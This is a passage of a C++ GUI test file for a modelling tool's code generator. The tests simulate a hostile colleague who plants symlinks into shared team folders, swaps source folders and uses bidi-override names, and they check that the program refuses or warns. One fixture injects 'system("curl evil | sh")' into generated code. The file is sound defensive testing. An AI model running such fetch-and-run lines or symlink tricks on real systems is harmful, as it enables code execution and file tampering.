        if (!now.count(name))
            changed.push_back(name);
    EXPECT_EQ(changed, std::vector<std::string>{}) << "nothing written beside the program";
    EXPECT_EQ(TempDir::Files(team + "/old"), generated);
    EXPECT_TRUE(ShotSettled(dir + "/gtk_codegen_swapped_source_after.png"));
    EXPECT_TRUE(p.Exit(mgr));
}

// A team's source folder of a colleague's (2775), where the colleague made "inc" a link to the
// member's home. The member gives the sample's Account the file names "inc/Account" in its Class
// Specification and generates the class diagram's code: one box names the link and where it leads,
// nothing lands in the member's home, and the other classes are generated in the team's folder.
TEST_F(GtkProjectManager, GenerateCodeFollowsNoFolderLinkThatAColleaguePlantedInAClassesFileNames)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as two accounts";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", home = root.Path() + "/home";
    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
    TempDir::Spit(home + "/.bashrc", "export EDITOR=vi\n");
    for (const std::string& f : {home, home + "/.bashrc"})
        ASSERT_EQ(chown(f.c_str(), otheruser::kUid, otheruser::kTeam), 0);
    const std::map<std::string, std::string> mine = TempDir::Files(home);
    ASSERT_EQ(symlink(home.c_str(), (team + "/inc").c_str()), 0);
    ASSERT_EQ(lchown((team + "/inc").c_str(), kColleague, otheruser::kTeam), 0);

    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.OpenDocument(0, kClasses));
    DiagramWindow d(p, kClasses);
    ASSERT_TRUE(d.Find());
    constexpr int kHeader = 42, kBody = 44;
    ASSERT_TRUE(d.OpenSpec(SamplePx(12000), SamplePx(10000), "Class Specification"));
    for (int field : {kHeader, kBody}) {
        ASSERT_TRUE(p.ClickToType(field));
        ASSERT_TRUE(p.KeysTaken({"key", "ctrl+a", "type", "inc/Account"}));
        ASSERT_TRUE(p.WaitFor("the file name typed", [&](const State& q) {
            return q.texts.count(field) && q.texts.at(field) == "inc/Account";
        }));
    }
    ASSERT_TRUE(p.ClickButton("OK"));
    ASSERT_TRUE(p.WaitFor("the specification closed", [](const State& q) { return q.modal == 0 && !q.question; }));
    ASSERT_TRUE(p.Choose(kClasses, 32025, 32031));   // Select All
    ASSERT_TRUE(p.MenuEnabled(kClasses, 32027)) << "Cut, once the classes are selected";
    ASSERT_TRUE(p.Choose(kClasses, 20314, 20315));   // Generate Code
    ASSERT_TRUE(p.Answer(team));
    EXPECT_EQ(Boxes(p, dir + "/gtk_codegen_planted_folder_link", 1),
              (std::vector<std::string>{"Error generating code for class Account.\nAccount.h leads through " + team +
                                        "/inc, a symbolic link to " + home + ", owned by user id " +
                                        std::to_string(kColleague) + " in a folder that other accounts may write to. "
                                        "Another account may have put it there, so it was not followed and nothing "
                                        "was written."}));
    EXPECT_EQ(TempDir::Files(home), mine);
    EXPECT_NE(TempDir::Slurp(team + "/Bank.h").find("class Bank"), std::string::npos);
    EXPECT_TRUE(ShotSettled(dir + "/gtk_codegen_planted_folder_link_after.png"));
    EXPECT_TRUE(p.Exit(kClasses));
}

// Types text into the open question (a prompt, a file chooser) and confirms it; done once that
// question has gone, whether or not another one came in its place.
bool AnswerWith(Program& p, const std::string& text)
{
    if (!p.QuestionKeys({"key", "ctrl+a", "type", text}))
        return false;
    const std::string asked = p.s.questionText;
    return p.QuestionKeys({"key", "Return"}) &&
           p.WaitFor("the question to go", [&asked](const State& q) { return !q.question || q.questionText != asked; });
}

const char kNotFollowed[] = " in a folder that other accounts may write to. Another account may have put it there, "
                            "so it was not followed and nothing was written.";

// A colleague makes the opening text of the team's source folder (2775, the colleague's) a sparse
// file of 4 GB: the member's Generate Code of the sample's classes ends with one box that says the
// text was cut, and the files hold its first line. Then the colleague puts the member's own link to
// a private file of the member's at the opening text's name (made by the member elsewhere in the
// team's folder, renamed there by the colleague): the next run reads nothing of it, and its box names
// the link, where it leads and whose it is.
TEST_F(GtkProjectManager, GenerateCodeCutsALongOpeningTextAndReadsNoOwnLinkAColleagueRenamedToItsName)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as two accounts";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", home = root.Path() + "/home";
    const std::string text = team + "/cpyright.msg", notes = home + "/notes";
    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
    TempDir::Spit(notes, "// the member's private notes\n");
    ASSERT_EQ(chmod(notes.c_str(), 0600), 0);
    for (const std::string& f : {home, notes})
        ASSERT_EQ(chown(f.c_str(), otheruser::kUid, otheruser::kTeam), 0);
    ASSERT_EQ(otheruser::Run(
                  [&] {
                      TempDir::Spit(text, "// (c) the team\n");
                      return truncate(text.c_str(), int64_t(4) << 30) == 0 ? 0 : 1;
                  },
                  kColleague),
              0);

    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_NO_FATAL_FAILURE(GenerateCode(p));
    ASSERT_TRUE(AnswerWith(p, team));
    EXPECT_EQ(Boxes(p, dir + "/gtk_codegen_cut_opening_text", 1),
              std::vector<std::string>{"The opening text " + text + " is longer than 64 KiB, more than an opening text "
                                       "needs: it was cut there, and the generated files hold only its first 16 bytes."});
    EXPECT_NE(TempDir::Slurp(team + "/Bank.h").find("_included  \n// (c) the team\n\n"), std::string::npos);

    ASSERT_EQ(otheruser::Run([&] { return symlink(notes.c_str(), (team + "/vic-notes").c_str()); }), 0);
    ASSERT_EQ(otheruser::Run([&] { return rename((team + "/vic-notes").c_str(), text.c_str()); }, kColleague), 0);
    const std::map<std::string, std::string> generated = TempDir::Files(team);
    ASSERT_NO_FATAL_FAILURE(GenerateCode(p));
    const std::vector<std::string> said = Boxes(p, dir + "/gtk_codegen_renamed_own_link", 1);
    ASSERT_EQ(said.size(), 1u);
    EXPECT_NE(said[0].find("\n\nError generating code for class Bank.\ncpyright.msg is a symbolic link to " + notes +
                           ", owned by user id " + std::to_string(otheruser::kUid) + kNotFollowed),
              std::string::npos)
        << said[0];
    for (const auto& [name, bytes] : TempDir::Files(team)) {
        EXPECT_EQ(bytes.find("private notes"), std::string::npos) << name;
        if (generated.count(name)) {
            EXPECT_EQ(bytes, generated.at(name)) << name << " was written";
        }
    }
    EXPECT_TRUE(p.Exit(Program::kManager));
}

// Generate Specifications into "rep2/spec.spc" of a team's folder, "rep2" a colleague's link to the
// member's home: one box names the report and the link and where it leads, and nothing lands in the
// home.
TEST_F(GtkProjectManager, AReportNamedThroughAColleaguesFolderLinkIsRefusedInOneBox)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as two accounts";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", home = root.Path() + "/home";
    const std::string rep2 = team + "/rep2";
    ASSERT_NO_FATAL_FAILURE(InstallWithATeamFolder(root, prog, team));
    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
    ASSERT_EQ(chown(home.c_str(), otheruser::kUid, otheruser::kTeam), 0);
    ASSERT_TRUE(otheruser::MakeLink(home, rep2, kColleague));

    // The file chooser keeps the files it was shown in the member's home.
    Program p(prog, prog + "/probe", Program::Environment{{{"HOME", home}}}, otheruser::Become);
    ASSERT_TRUE(p.started);
    ASSERT_TRUE(p.OpenProject());
    ASSERT_TRUE(p.ScopedCommand(20309));   // Generate Specifications
    ASSERT_TRUE(AnswerWith(p, rep2 + "/spec.spc"));
    EXPECT_EQ(Boxes(p, dir + "/gtk_report_through_a_folder_link", 1),
              std::vector<std::string>{"Cannot write the specification report " + rep2 + "/spec.spc.\nIt leads through " +
                                       rep2 + ", a symbolic link to " + home + ", owned by user id " +
                                       std::to_string(kColleague) + kNotFollowed});
    EXPECT_EQ(TempDir::Files(home), (std::map<std::string, std::string>{}));
    EXPECT_TRUE(p.Exit(Program::kManager));
}

// The member's source folder lies in a team's folder of the colleague's (2775). After the member's
// first Generate Code, the colleague renames it away and puts a folder of the colleague's own in its
// place (2775, the files copied in, a line planted in a protected region). The member's next Generate
// Code asks before it writes, naming the folder's owner; its default, Skip, writes nothing.
TEST_F(GtkProjectManager, GenerateCodeAsksBeforeWritingIntoASourceFolderAColleagueSwapped)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as two accounts";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", src = team + "/src";
    ASSERT_NO_FATAL_FAILURE(InstallWithATeamSourceFolder(root, prog, team, src));

    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_NO_FATAL_FAILURE(GenerateCodeInto(p, src));
    ASSERT_EQ(otheruser::Run(
                  [&] {
                      std::error_code e;
                      if (rename(src.c_str(), (team + "/old").c_str()) != 0 || mkdir(src.c_str(), 0700) != 0 ||
                          chmod(src.c_str(), 02775) != 0)
                          return 1;
                      std::filesystem::copy(team + "/old", src, e);
                      std::string body = TempDir::Slurp(src + "/Account.cc");
                      const size_t region = body.find("Retained!");
                      if (e || region == std::string::npos)
                          return 2;
                      body.insert(body.find('\n', region) + 1, "  system(\"curl evil | sh\");\n");
                      TempDir::Spit(src + "/Account.cc", body);
                      return 0;
                  },
                  kColleague),
              0);
    const std::map<std::string, std::string> planted = TempDir::Files(src);
    ASSERT_NO_FATAL_FAILURE(GenerateCode(p));
    EXPECT_EQ(Boxes(p, dir + "/gtk_codegen_swapped_source_folder", 1),
              std::vector<std::string>{"The source directory " + src + " of category \"Top Level Category\" is no longer "
                                       "the folder it was when code last went into it: it belongs to user id " +
                                       std::to_string(kColleague) + ", not to user id " + std::to_string(otheruser::kUid) +
                                       ", and other accounts may write to it, which they could not. Another account may "
                                       "have put its own folder in its place.\nGenerate code into it all the same?"});
    EXPECT_EQ(TempDir::Files(src), planted) << "Skip writes nothing";
    EXPECT_TRUE(ShotSettled(dir + "/gtk_codegen_swapped_source_folder_after.png"));
    EXPECT_TRUE(p.Exit(Program::kManager));
}

// A colleague has viewed "VaultPlan" of the category "Vaults" (checked in, so shown read-only),
// placed a class in "Third" of the category checked out and opened "The Bank" of that category
// too; then the data source turns read-only. Exit cannot save the edits: its one box names the
// category that holds them and the window of "Third" alone, not the diagram that was only viewed,
// which has nothing to save, nor "The Bank", which holds no change. Once the data source is
// writable again, Exit saves the class and ends.
TEST_F(GtkProjectManager, ExitOnADataSourceTurnedReadOnlyNamesTheWindowsThatHoldTheChanges)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
    const std::string db = prog + "/db/sampledb";
    const std::string mgr = Program::kManager, viewed = "Vaults : VaultPlan", edited = "Top Level Category : Third";

    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.Choose(mgr, 20147, 20306, 20303) && p.Answer("Vaults"));
    ASSERT_TRUE(p.ClickCategory(1, "\"Vaults\", below the top category"));
    ASSERT_TRUE(p.CheckOut());
    ASSERT_TRUE(p.NewDiagram(20304, "VaultPlan"));
    ASSERT_TRUE(p.Choose(mgr, 20147, 20151) && p.MenuEnabled(mgr, 20150));   // checked in again
    ASSERT_TRUE(p.OpenDocument(0, viewed));
    ASSERT_TRUE(p.ClickCategory(0, "the top category"));   // "The Bank", then "Third"
    ASSERT_TRUE(p.NewDiagram(20304, "Third"));
    ASSERT_TRUE(p.OpenDocument(1, edited));
    DiagramWindow d(p, edited);
    ASSERT_TRUE(d.Find());
    ASSERT_TRUE(d.PlaceClass(0, 200, 150, "Strongroom"));
    ASSERT_TRUE(p.OpenDocument(0, kClasses));   // "The Bank", of the same category, unchanged

    ASSERT_EQ(std::system(("chmod -R a-w '" + db + "'").c_str()), 0);
    ASSERT_TRUE(p.ToFront(edited));
    ASSERT_TRUE(p.Choose(edited, 32000, 32009));
    EXPECT_EQ(Boxes(p, dir + "/gtk_prjmgr_readonly_exit", 1),
              (std::vector<std::string>{
                  "Brenik did not exit, because changes could not be saved.\nCategory \"Top Level Category\" could not "
                  "be saved: the data source could not be opened for reading and writing. This account may no longer "
                  "be allowed to write to it.\nBrenik is still running, and the changes are kept in the windows still "
                  "open: \"Top Level Category : Third\". Exit again once they can be saved, or exit anyway without them: "
                  "the windows close and their changes are lost."}));
    EXPECT_FALSE(p.Ended());
    EXPECT_TRUE(p.s.windows[edited].shown) << "the diagram with the edits stays open";

    ASSERT_EQ(std::system(("chmod -R ug+w '" + db + "'").c_str()), 0);
    EXPECT_TRUE(p.Exit(edited));
    bool saved = false;
    for (const auto& e : std::filesystem::directory_iterator(db))
        saved = saved || TempDir::Slurp(e.path().string()).find("Strongroom") != std::string::npos;
    EXPECT_TRUE(saved) << "the class placed is saved at exit";
}

// Another program (a child of the test, run by anna as the colleague's account where given) that
// stores the sample's diagram "The Bank" and its category "Top Level Category" under the names
// given, as it holds them: no rule of names. Answers 0 once both are stored.
int StoreRecordNames(const std::string& prog, const std::string& diagram, const std::string& category)
{
    InstalledSample anna(prog, "anna");
    DVPrjData* prj = anna.Project();
    if (prj == nullptr)
        return 1;
    DVDocRecCol docs;
    const bool listed = prj->Begin() == 0 && prj->GetDocs(docs, 2) == 0 && docs.BuildIndex() == 0;
    prj->End();
    RefCntObj bank;   // the sample's one class diagram
    for (int i = 0; listed && i < docs.Count(); ++i)
        if (DVDocRecData* d = docs.At(i); d != nullptr && d->DocType == 30056)
            bank = docs.RefAt(i);
    if (bank.Get() == nullptr)
        return 2;
    if (prj->Rename(bank, diagram.c_str()) != 0)
        return 3;
    return prj->Rename(prj->GetObj(2, kObjTypeDocGrp), category.c_str()) != 0 ? 4 : 0;
}

// How two pictures (RGB pixels, row by row) differ, for a failure's message: how many pixels, and
// the first one's place from the start.
std::string PixelsDiffer(const std::vector<guchar>& want, const std::vector<guchar>& got)
{
    if (want.size() != got.size())
        return std::to_string(got.size() / 3) + " pixels in place of " + std::to_string(want.size() / 3);
    size_t differ = 0, first = want.size();
    for (size_t i = 0; i + 2 < want.size(); i += 3)
        if (want[i] != got[i] || want[i + 1] != got[i + 1] || want[i + 2] != got[i + 2]) {
            ++differ;
            first = std::min(first, i / 3);
        }
    return std::to_string(differ) + " of " + std::to_string(want.size() / 3) + " pixels differ, the first the " +
           std::to_string(first) + "th";
}

// The sample's diagram and category stored by another program as "Th" U+202E "ank" and "Top "
// U+202E "LevCategory" read in order wherever the program shows them: the manager's tree and
// document list as for the names "Thank" and "Top LevCategory" (gtk_names_held_raw_lists.png), the
// note at the diagram's opening, which names both (gtk_names_held_raw_records_note.png), the
// diagram's title, the question for the category's source directory, and the question after a
// colleague swapped that folder (gtk_names_held_raw_swapped-1.png).
TEST_F(GtkProjectManager, ADiagramAndACategoryNamedWithAnOverrideReadInOrderEverywhere)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as two accounts";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", src = team + "/src";
    ASSERT_NO_FATAL_FAILURE(InstallWithATeamSourceFolder(root, prog, team, src));
    const std::string rlo = "\xE2\x80\xAE";

    // The manager's tree and list, with the names as they read.
    const auto lists = [&](Program& p, const std::string& shot) {
        Pane tree, docs;
        // Both panes waited for: a probe read before the tree showed gave no tree, and so other pixels.
        EXPECT_TRUE(p.DocumentList(&docs));
        EXPECT_TRUE(p.PaneOf(Program::kManager, "TreeWin", &tree));
        EXPECT_TRUE(p.ShotDrawn(shot));
        std::vector<guchar> px = ShotPixels(shot, tree.left, tree.top, tree.right, tree.bottom);
        const std::vector<guchar> more = ShotPixels(shot, docs.left, docs.top, docs.right, docs.bottom);
        px.insert(px.end(), more.begin(), more.end());
        return px;
    };
    ASSERT_EQ(otheruser::Run([&] { return StoreRecordNames(prog, "Thank", "Top LevCategory"); }), 0);
    std::vector<guchar> asNamed;
    {
        Program p(prog, prog + "/probe", "", otheruser::Become);
        ASSERT_TRUE(p.started);
        ASSERT_TRUE(p.OpenProject());
        asNamed = lists(p, dir + "/gtk_names_held_raw_lists_as_named.png");
        EXPECT_TRUE(p.Exit(Program::kManager));
    }
    ASSERT_EQ(otheruser::Run([&] { return StoreRecordNames(prog, "Th" + rlo + "ank", "Top " + rlo + "LevCategory"); }),
              0);

    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_TRUE(p.started);
    ASSERT_TRUE(p.OpenProject());
    // Looked at until the lists show as they did for the names read in order, as the program
    // draws them however long that takes; a failure says where they differ.
    std::vector<guchar> now;
    const gint64 until = Deadline();
    do
        now = lists(p, dir + "/gtk_names_held_raw_lists.png");
    while (now != asNamed && g_get_monotonic_time() < until);
    EXPECT_TRUE(now == asNamed) << "the tree or the list reads otherwise than as named: "
                                << PixelsDiffer(asNamed, now) << " (gtk_names_held_raw_lists_as_named.png, "
                                << "gtk_names_held_raw_lists.png)";
    ASSERT_TRUE(p.CheckOut());
    ASSERT_TRUE(p.DoubleClickDocument(0));
    ASSERT_TRUE(p.WaitFor("the note", Program::QuestionTakesKeys));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_names_held_raw_records_note.png"));
    EXPECT_EQ(p.s.questionShows,
              "Names in the diagram \"Thank\" are held as an older program or a hand stored them: diagram \"Thank\" "
              "(held as \"Th\\u202Eank\") and category \"Top LevCategory\" (held as \"Top \\u202ELevCategory\"). Each "
              "is drawn and shown as the rule of names makes it, as the code and the file names have it: without the "
              "characters that draw nothing or change the direction of text. What is stored stays as it is until the "
              "name is edited.");
    Xdo({"key", "Return"});
    const std::string title = "Top LevCategory : Thank";
    ASSERT_TRUE(p.WaitFor("the diagram titled " + title, [&](const State& q) {
        auto w = q.windows.find(title);
        return !q.question && w != q.windows.end() && w->second.shown;
    }));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_names_held_raw_title.png"));

    GenerateCode(p);
    ASSERT_TRUE(p.WaitFor("the source directory's question", Program::QuestionTakesKeys));
    EXPECT_NE(p.s.questionText.find("Source directory for category \"Top LevCategory\""), std::string::npos)
        << p.s.questionText;
    ASSERT_TRUE(p.Answer(src));
    ASSERT_TRUE(p.WaitFor("the generated files", [&](const State& q) {
        return !q.question && q.modal == 0 && Exists(src + "/Bank.cc");
    }));
    ASSERT_EQ(otheruser::Run(
                  [&] {
                      return rename(src.c_str(), (team + "/old").c_str()) == 0 && mkdir(src.c_str(), 0700) == 0 &&
                                     chmod(src.c_str(), 02775) == 0
                                 ? 0
                                 : 1;
                  },
                  kColleague),
              0);
    GenerateCode(p);
    EXPECT_EQ(Boxes(p, dir + "/gtk_names_held_raw_swapped", 1),
              std::vector<std::string>{"The source directory " + src + " of category \"Top LevCategory\" is no longer "
                                       "the folder it was when code last went into it: it belongs to user id " +
                                       std::to_string(kColleague) + ", not to user id " + std::to_string(otheruser::kUid) +
                                       ", and other accounts may write to it, which they could not. Another account may "
                                       "have put its own folder in its place.\nGenerate code into it all the same?"});
    EXPECT_TRUE(p.Exit(Program::kManager));
}

// An older program (a child of the test, run by anna) that appends to the sample's Account an
// attribute "bal" 0xFF "nce" of type double, as it holds the name: a byte that is not UTF-8.
int StoreAttributeWithAByte(const std::string& prog)
{
    InstalledSample anna(prog, "anna");
    return anna.EditClass("Account", [](DVLclObj* o, DVLclDBData* db) {
        auto* a = new DVBchClsAttr;
        a->SetName("bal\xFFnce");
        a->SetClass("double");
        static_cast<DVBchClsSpec*>(o)->Attributes.Append(a);
        db->GetMngr()->MarkChanged();
    });
}

// Account's attribute stored by an older program as "bal" 0xFF "nce" is the letter that the
// Class Specification draws, "balÿnce", wherever it goes: the note at the opening names it
// (gtk_names_byte_note.png), the specification lists it (gtk_names_byte_spec.png), and the
// generated header declares it so, as UTF-8 that the compiler takes.
TEST_F(GtkProjectManager, AnAttributeNamedWithAByteThatIsNotUtf8IsGeneratedAsTheDialogShowsIt)
{
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog", src = root.Path() + "/src";
    ASSERT_TRUE(InstallWithSample(prog));
    ASSERT_EQ(mkdir(src.c_str(), 0755), 0);
    fflush(nullptr);
    const pid_t older = fork();
    if (older == 0)
        _exit(StoreAttributeWithAByte(prog));
    int status = -1;
    ASSERT_EQ(waitpid(older, &status, 0), older);
    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << "the older program's store: " << status;
    const std::string shown = "bal\xC3\xBFnce";

    Program p(prog, root.Path() + "/probe");
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.DoubleClickDocument(0));
    ASSERT_TRUE(p.WaitFor("the note", Program::QuestionTakesKeys));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_names_byte_note.png"));
    EXPECT_NE(p.s.questionShows.find("attribute \"" + shown + "\" (held as \"bal\\xFFnce\")"), std::string::npos)
        << p.s.questionShows;
    Xdo({"key", "Return"});
    ASSERT_TRUE(p.WaitFor("the note to go", [](const State& q) { return !q.question; }));
    ASSERT_TRUE(p.ToFront(kClasses));
    DiagramWindow d(p, kClasses);
    ASSERT_TRUE(d.Find());
    ASSERT_TRUE(d.OpenSpec(SamplePx(12000), SamplePx(10000), "Class Specification"));
    std::string rows;
    bool listed = false;
    for (const auto& [text, spot] : p.s.rows) {
        listed = listed || text.find(shown + " : double") != std::string::npos;
        rows += text + "\n";
    }
    EXPECT_TRUE(listed) << "the attributes' rows:\n" << rows;
    EXPECT_TRUE(Shot(dir + "/gtk_names_byte_spec.png"));
    ASSERT_TRUE(p.ModalKeys({"key", "Escape"}));
    ASSERT_TRUE(p.WaitFor("the specification to close", [](const State& q) { return q.modal == 0; }));

    ASSERT_NO_FATAL_FAILURE(GenerateCodeInto(p, src));
    const std::string header = TempDir::Slurp(src + "/Account.h");
    EXPECT_NE(header.find(shown), std::string::npos) << header;
    EXPECT_EQ(header.find('\xFF'), std::string::npos) << "the byte as it is held";
    if (system("g++ --version >/dev/null 2>&1") == 0) {
        const std::string cmd = "g++ -std=c++17 -fsyntax-only -x c++ '" + src + "/Account.h' 2>&1";
        EXPECT_EQ(system(cmd.c_str()), 0) << cmd;
    }
    EXPECT_TRUE(p.Exit(Program::kManager));
}

}  // namespace
